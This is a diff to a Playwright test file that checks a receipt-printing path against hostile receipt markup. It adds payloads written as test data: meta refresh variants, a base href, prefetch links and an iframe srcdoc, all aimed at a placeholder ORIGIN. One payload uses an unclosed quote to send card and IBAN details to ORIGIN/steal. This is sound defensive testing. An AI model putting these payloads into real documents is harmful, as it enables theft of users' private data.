@@ -11,6 +11,7 @@ import path from 'node:path';
 import { chromium, type Browser } from 'playwright-core';
 
 import { closeChromium, findChromium } from '../../../../tools/chromiumPdf';
+import { receiptDocument } from '../../../receipt/receiptDocument';
 import { SystemPrintFallback } from '../../../receipt/systemPrintFallback';
 import { printableHtml } from '../printableHtml';
 import { getSystemPrintService } from '../systemPrintService';
@@ -87,6 +88,63 @@ const hostileReceipts: [string, string, string][] = [
   ],
 ];
 
+// Receipts whose markup would navigate the document, move its base address or load something:
+// the policy has no rule for navigation, so only the receipt document's own step holds them.
+// In the first one, the quote of the refresh's address closes only at the footer's quote (and the
+// tag at its ">"), so the address carries the rest of the receipt. (With a "<" in it as well,
+// Chromium would refuse an address that has line breaks.)
+const PrivateTail = 'Kaart **** 4242\nNaam J. de Vries\nIBAN NL91ABNA0417164300\nTotaal 8,20';
+const Footer = '\nBedankt, "tot ziens" -> volgende keer';
+const navigatingReceipts: [string, string, string][] = [
+  [
+    'a refresh whose unclosed quote takes the rest of the receipt',
+    `Bon 10\n<meta http-equiv="refresh" content="0;url=ORIGIN/steal?d=\n${PrivateTail}${Footer}`,
+    'IBAN NL91ABNA0417164300',
+  ],
+  [
+    'a refresh in capitals without quotes',
+    'Bon 11<META HTTP-EQUIV=REFRESH CONTENT=0;URL=ORIGIN/r>',
+    'Bon 11',
+  ],
+  [
+    'a refresh split by a line break',
+    'Bon 12<meta\nhttp-equiv=refresh content="0;url=ORIGIN/r">',
+    'Bon 12',
+  ],
+  [
+    'a refresh split by a slash',
+    'Bon 13<meta/http-equiv=refresh content="0;url=ORIGIN/r">',
+    'Bon 13',
+  ],
+  [
+    'a refresh inside <svg>',
+    'Bon 14<svg><meta http-equiv=refresh content="0;url=ORIGIN/r"></svg>',
+    'Bon 14',
+  ],
+  [
+    'a refresh inside <math>',
+    'Bon 15<math><meta http-equiv=refresh content="0;url=ORIGIN/r"></math>',
+    'Bon 15',
+  ],
+  ['a refresh that reloads the document', 'Bon 16<meta http-equiv=refresh content=0>', 'Bon 16'],
+  [
+    'a base address and a relative image',
+    'Bon 17<base href="ORIGIN/"><img src="rel.png">',
+    'Bon 17',
+  ],
+  [
+    'links that connect, prefetch and load a style sheet',
+    'Bon 18<link rel=preconnect href=ORIGIN><link rel=dns-prefetch href=ORIGIN>' +
+      '<LINK rel=prefetch href=ORIGIN/p><link/rel=stylesheet href=ORIGIN/s.css>',
+    'Bon 18',
+  ],
+  [
+    'a frame whose own document refreshes',
+    `Bon 19<iframe srcdoc="<meta http-equiv=refresh content='0;url=ORIGIN/f'>"></iframe>`,
+    'Bon 19',
+  ],
+];
+
 describeRendered('a hostile receipt on the system print path', () => {
   let counter: HitCounter;
   let hits: string[];
@@ -112,7 +170,7 @@ describeRendered('a hostile receipt on the system print path', () => {
     await counter.close();
   });
 
-  it.each(hostileReceipts)(
+  it.each([...hostileReceipts, ...navigatingReceipts])(
     '%s: prints, runs nothing, fetches nothing',
     async (_name, html, visible) => {
       const text = html.replaceAll('ORIGIN', origin);
@@ -138,20 +196,68 @@ describeRendered('a hostile receipt on the system print path', () => {
     });
     afterAll(() => browser.close());
 
-    it.each(hostileReceipts)('%s: runs nothing, fetches nothing', async (_name, html, visible) => {
-      const text = html.replaceAll('ORIGIN', origin);
+    // The receipt document in a page, as the app's conversion makes it, and the page's PDF once
+    // a refresh of the document would have had its time to fire.
+    async function renderInPage(document: string) {
       const page = await browser.newPage();
       try {
-        await page.setContent(printableHtml('<pre>' + text + '</pre>', a4));
+        const navigations: string[] = [];
+        page.on('framenavigated', (frame) => {
+          if (frame === page.mainFrame()) navigations.push(frame.url());
+        });
+        await page.setContent(document);
+        await page.waitForTimeout(500);
         const pdf = await page.pdf({ width: `${a4.width / 72}in`, height: `${a4.height / 72}in` });
-        const { pages, text: printed } = readBack(new Uint8Array(pdf));
-        expect(pages).toBeGreaterThan(0);
-        expect(printed).toContain(visible);
-        expect(printed).not.toMatch(Ran);
-        expect(hits).toEqual([]);
+        return { navigations, url: page.url(), ...readBack(new Uint8Array(pdf)) };
       } finally {
         await page.close();
       }
+    }
+
+    it.each([...hostileReceipts, ...navigatingReceipts])(
+      '%s: runs nothing, fetches nothing, stays on the document',
+      async (_name, html, visible) => {
+        const text = html.replaceAll('ORIGIN', origin);
+        const rendered = await renderInPage(printableHtml(receiptDocument(text), a4));
+        expect(rendered.pages).toBeGreaterThan(0);
+        expect(rendered.text).toContain(visible);
+        expect(rendered.text).not.toMatch(Ran);
+        expect(hits).toEqual([]);
+        expect(rendered.navigations).toEqual([]);
+        expect(rendered.url).toBe('about:blank');
+      },
+    );
+
+    it('prints the whole receipt that a refresh would have carried off, its tag as text', async () => {
+      const [, html] = navigatingReceipts[0];
+      const rendered = await renderInPage(
+        printableHtml(receiptDocument(html.replaceAll('ORIGIN', origin)), a4),
+      );
+      const lines = [
+        'Bon 10',
+        '<meta http-equiv="refresh"',
+        ...PrivateTail.split('\n'),
+        '-> volgende keer',
+      ];
+      for (const line of lines) {
+        expect(rendered.text).toContain(line);
+      }
     });
+
+    it.each(navigatingReceipts.slice(0, 6))(
+      'without that step, %s does navigate, despite the policy',
+      async (_name, html) => {
+        const page = await browser.newPage();
+        try {
+          await page.setContent(
+            printableHtml('<pre>' + html.replaceAll('ORIGIN', origin) + '</pre>', a4),
+          );
+          await page.waitForURL((url) => url.href.startsWith(origin));
+          expect(hits.length).toBeGreaterThan(0);
+        } finally {
+          await page.close();
+        }
+      },
+    );
   });
 });
